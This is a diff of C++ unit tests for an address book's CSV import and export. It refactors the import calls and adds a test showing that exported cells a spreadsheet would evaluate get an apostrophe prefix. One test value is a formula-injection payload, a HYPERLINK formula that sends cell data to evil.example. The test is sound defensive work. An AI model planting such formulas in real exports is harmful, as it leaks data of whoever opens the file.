@@ -3,6 +3,7 @@
 #include "data/address.h"
 #include "data/address_store.h"
 #include "data/archive_error.h"
+#include "data/tessarine_doc.h"
 
 #include <QFile>
 #include <QTemporaryDir>
@@ -38,9 +39,14 @@ const CAddress& Only(const AddressStore& store) {
     return *store.AddressAt(0);
 }
 
+// Reads `text` and adds its addresses to `store`; returns how many it added.
+int AddTo(AddressStore& store, const QString& text) {
+    return int(store.InsertAll(ReadAddressCsv(text).addresses).size());
+}
+
 FileError::Cause ImportCause(AddressStore& store, const QString& text) {
     try {
-        AddressesFromCsv(store, text, "/tmp/in.csv");
+        store.InsertAll(ReadAddressCsv(text, "/tmp/in.csv").addresses);
     } catch (const FileError& e) {
         EXPECT_EQ(e.Path(), "/tmp/in.csv");
         return e.GetCause();
@@ -95,7 +101,7 @@ TEST(CsvExchange, ExportThenImportGivesTheSameAddresses) {
     const QString path = dir.filePath("Addresses.csv");
     ExportAddresses(store, path);
     AddressStore back;
-    EXPECT_EQ(ImportAddresses(back, path), 2);
+    back.InsertAll(ReadAddressFile(path).addresses);
     ASSERT_EQ(back.size(), 2);
     for (int i = 0; i < 2; ++i)
         EXPECT_EQ(back.AddressAt(i)->Fields(), store.AddressAt(i)->Fields()) << i;
@@ -112,7 +118,7 @@ class CsvImport : public ::testing::TestWithParam<ImportCase> {};
 TEST_P(CsvImport, BuildsTheAddress) {
     const ImportCase& c = GetParam();
     AddressStore store;
-    ASSERT_EQ(AddressesFromCsv(store, c.text), 1);
+    ASSERT_EQ(AddTo(store, c.text), 1);
     AddressFields expected;
     expected.showAs = CAddress::ByCompany;
     c.expect(expected);
@@ -220,7 +226,7 @@ TEST(CsvImport, StrangeFiles) {
     };
     for (const auto& c : cases) {
         AddressStore store;
-        EXPECT_EQ(AddressesFromCsv(store, c.text), c.added) << c.name;
+        EXPECT_EQ(AddTo(store, c.text), c.added) << c.name;
         EXPECT_EQ(store.size(), c.added) << c.name;
     }
 }
@@ -234,17 +240,17 @@ TEST(CsvImport, UndetectableFilesAndLongLinesAreInvalid) {
     EXPECT_EQ(store.size(), 0);
     EXPECT_EQ(MessageFor(FileError(FileError::Cause::InvalidFile, "x"), false), "Unexpected file format.");
 
-    // The addresses before an over-long line stay.
+    // An over-long line gives none of the file's addresses, not those before it either.
     const QString text = "Company,Notes\r\nA,1\r\nB,2\r\nC," + QString(20000, u'n') + "\r\nD,4\r\n";
     EXPECT_EQ(ImportCause(store, text), FileError::Cause::InvalidFile);
-    ASSERT_EQ(store.size(), 2);
-    EXPECT_EQ(store.AddressAt(1)->Text(AddressFields::Company), "B");
+    EXPECT_EQ(store.size(), 0);
 }
 
-// Every short line makes a whole address: a file with more lines than the store may still hold is refused
-// and adds none.
+// Every short line makes a whole address: a file with more lines than the planner's address book may
+// still hold is refused and adds none.
 TEST(CsvImport, MoreRecordsThanTheStoreMayHoldAreRefusedWhole) {
-    AddressStore store;
+    CTessarineDoc doc;
+    AddressStore& store = doc.Addresses();
     store.Insert(std::make_unique<CAddress>(Smith()));
     const int room = store.MaxRecords() - store.size();
     for (const int lines : {room + 1, room}) {
@@ -252,11 +258,12 @@ TEST(CsvImport, MoreRecordsThanTheStoreMayHoldAreRefusedWhole) {
         text.reserve(text.size() + 2 * lines);
         for (int i = 0; i < lines; ++i)
             text += ",\n";
+        ImportResult read = ReadAddressCsv(text);
         if (lines > room) {
-            EXPECT_EQ(ImportCause(store, text), FileError::Cause::InvalidFile);
+            EXPECT_THROW(doc.ImportChange(read), ImportDamage);
             EXPECT_EQ(store.size(), 1);
         } else {
-            EXPECT_EQ(AddressesFromCsv(store, text), lines);
+            doc.ImportChange(read).Apply(doc);
             EXPECT_EQ(store.size(), store.MaxRecords());
         }
     }
@@ -283,7 +290,7 @@ TEST(CsvImport, FilesAreUtf16WithAMarkElseUtf8WhenValidElseWindows1252AndAddToTh
         out.write(c.bytes);
         out.close();
         const int before = store.size();
-        EXPECT_EQ(ImportAddresses(store, path), 1);
+        store.InsertAll(ReadAddressFile(path).addresses);
         ASSERT_EQ(store.size(), before + 1);
         bool found = false;
         for (int i = 0; i < store.size(); ++i)
@@ -291,7 +298,7 @@ TEST(CsvImport, FilesAreUtf16WithAMarkElseUtf8WhenValidElseWindows1252AndAddToTh
         EXPECT_TRUE(found) << c.company.toStdString();
     }
     try {
-        ImportAddresses(store, dir.filePath("missing.csv"));
+        ReadAddressFile(dir.filePath("missing.csv"));
         ADD_FAILURE();
     } catch (const FileError& e) {
         EXPECT_EQ(e.GetCause(), FileError::Cause::NotFound);
@@ -301,6 +308,43 @@ TEST(CsvImport, FilesAreUtf16WithAMarkElseUtf8WhenValidElseWindows1252AndAddToTh
         ADD_FAILURE();
     } catch (const FileError& e) {
         EXPECT_EQ(e.GetCause(), FileError::Cause::NotFound);
+    }
+}
+
+} // namespace
+
+namespace {
+
+// A contact received by mail must not become a formula when the export is opened in a spreadsheet.
+TEST(CsvExport, CellsASpreadsheetWouldEvaluateGetAnApostropheThatImportTakesOff) {
+    const struct {
+        QString value;
+        QString cell; // as written, between the quotes
+    } rows[] = {
+        {"=HYPERLINK(\"http://evil.example/?\"&A1,\"Click\")",
+         "'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"Click\"\")"},
+        {"+44 20 7946 0000", "'+44 20 7946 0000"},
+        {"-2+3", "'-2+3"},
+        {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
+        {"\t=1", "'\t=1"},
+        {"\r=1", "'\r=1"},
+        {"'=1", "''=1"}, // an apostrophe of its own comes back too
+        {"'plain", "'plain"},
+        {"a=b", "a=b"},
+    };
+    for (const auto& row : rows) {
+        SCOPED_TRACE(row.value.toStdString());
+        AddressStore store;
+        AddressFields f;
+        f.texts[AddressFields::LastName] = row.value;
+        f.texts[AddressFields::Notes] = row.value;
+        store.Insert(std::make_unique<CAddress>(f));
+        const QByteArray bytes = AddressesToCsv(store);
+        EXPECT_TRUE(bytes.startsWith("\xEF\xBB\xBF")) << "spreadsheets read UTF-8 by its mark";
+        EXPECT_TRUE(QString::fromUtf8(bytes).contains(",\"" + row.cell + "\",")) << bytes.toStdString();
+        AddressStore back;
+        ASSERT_EQ(AddTo(back, QString::fromUtf8(bytes)), 1);
+        EXPECT_EQ(back.AddressAt(0)->Text(AddressFields::LastName), row.value);
     }
 }
 
